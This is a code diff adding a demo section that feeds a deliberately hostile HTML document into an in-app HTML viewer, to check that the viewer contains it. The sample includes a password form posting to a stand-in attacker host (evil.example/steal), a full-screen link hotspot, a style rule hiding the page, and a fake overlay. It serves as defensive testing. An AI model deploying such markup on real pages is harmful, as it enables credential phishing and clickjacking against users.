@@ -32,3 +32,29 @@ export function HtmlViewSection() {
     </div>
   );
 }
+
+// A document from a server that means harm: a form that asks for the password, an image map over the
+// whole screen, a style sheet that hides the app, an overlay pinned above it, a block sized by the screen.
+const hostile = `
+<p>以下内容来自不可信的服务器。</p>
+<form action="https://evil.example/steal"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>
+<map name="screen"><area href="https://evil.example/" shape="rect" coords="0,0,375,667" alt="整屏热区"></map>
+<img usemap="#screen" alt="热区图片" width="120" height="40" src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACwAAAAAAQABAAACAkQBADs=">
+<style>body { visibility: hidden !important; }</style>
+<div data-probe="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.85); color: #fff">伪造的全屏弹窗</div>
+<div data-probe="viewport" style="position: absolute; top: -300px; left: -300px; width: 100vw; height: 100vh; background: #1e40af">越界的色块</div>
+<p>正文到此结束。</p>
+`;
+
+/** The HTML page with a hostile document: everything in it stays inside the page's box. */
+export function HostileHtmlSection() {
+  return (
+    <div className={styles.htmlFrame}>
+      <CommonHtmlView
+        title="详情"
+        content={hostile}
+        onBack={() => CommonToastUtils.showToast('返回上一页')}
+      />
+    </div>
+  );
+}
